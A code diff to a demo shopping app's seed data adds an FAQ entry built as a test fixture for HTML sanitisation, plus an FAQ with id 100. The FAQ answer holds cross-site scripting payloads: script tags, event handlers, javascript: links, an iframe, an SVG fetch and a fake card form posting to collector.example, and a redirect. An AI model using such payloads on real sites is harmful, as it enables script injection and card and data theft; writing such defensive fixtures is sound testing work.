@@ -26,8 +26,11 @@ export const DEMO = {
   subWithoutBrands: { category: 1, subCategory: 1 },
   /** "Garam Masala Whole Mix": its description carries a script and an onerror attribute. */
   hostileProduct: 65,
+  /** "How do coupons work?": its answer carries every kind of markup that must never run or navigate. */
   hostileFaq: 4,
   faqWithoutAnswer: 5,
+  /** The last question's id is 100, a value a careless "none open" marker could collide with. */
+  faqWithId100: 100,
   coupons: { valid: 'VELMORA10', expired: 'OLDSAVE' },
   /** Painting / Waterproofing is not offered in Jaipur: a service search with no result. */
   serviceTypeMissingInCity: { city: 3, serviceType: 7 },
@@ -438,7 +441,7 @@ export function seed(db: Db, now: Date): void {
   seedBanners(db);
 
   const faq = insert('INSERT INTO faqs (id, title, description, position) VALUES (?, ?, ?, ?)');
-  FAQS.forEach(([title, description], i) => faq.run(i + 1, title, description, i + 1));
+  FAQS.forEach(([title, description, id], i) => faq.run(id ?? i + 1, title, description, i + 1));
 
   const page = insert('INSERT INTO pages (key, value) VALUES (?, ?)');
   for (const entry of Object.entries(PAGES)) page.run(...entry);
@@ -581,7 +584,7 @@ function seedBanners(db: Db): void {
   );
 }
 
-const FAQS: [title: string, description: string][] = [
+const FAQS: [title: string, description: string, id?: number][] = [
   ['How do I <strong>change my city</strong>?', '<p>Tap the location button on the home screen and choose another city. Your cart stays with the city you left.</p>'],
   [
     'What are the delivery charges?',
@@ -595,7 +598,13 @@ const FAQS: [title: string, description: string][] = [
     'How do coupons work?',
     '<p>Enter the code on the review screen before you check out.</p>' +
       '<script>window.__pwned=1</script><img src=x onerror="window.__pwned=1">' +
-      '<p>One coupon per order; codes cannot be combined.</p>',
+      '<p>Today\'s codes are on <a href="javascript:alert(\'pwned\')">the offers page</a>' +
+      ' and <a href=" JaVaScRiPt:window.__pwned=1">in your inbox</a>.</p>' +
+      '<iframe srcdoc="<script>parent.alert(\'pwned\')</script>"></iframe>' +
+      '<svg><script>fetch(\'https://collector.example/svg\')</script><circle r="4" onload="window.__pwned=1"/></svg>' +
+      '<form action="https://collector.example/card" method="post"><input name="card"><button autofocus>Check my card</button></form>' +
+      '<meta http-equiv="refresh" content="0;url=https://collector.example/">' +
+      '<p>One coupon per order; codes <b onmouseover="window.__pwned=1">cannot</b> be combined.</p>',
   ],
   ['Do you deliver on public holidays?', ''],
   [
@@ -605,6 +614,11 @@ const FAQS: [title: string, description: string][] = [
   [
     'How are home service prices set?',
     '<p>Most services have a fixed price. Those marked <strong>***</strong> are priced by the professional after a visit.</p>',
+  ],
+  [
+    'Can I change my delivery slot?',
+    '<p>Yes, until the order is packed:</p><ol><li>Call <strong>customer care</strong></li><li>Give your order number</li></ol>',
+    DEMO.faqWithId100,
   ],
 ];
 
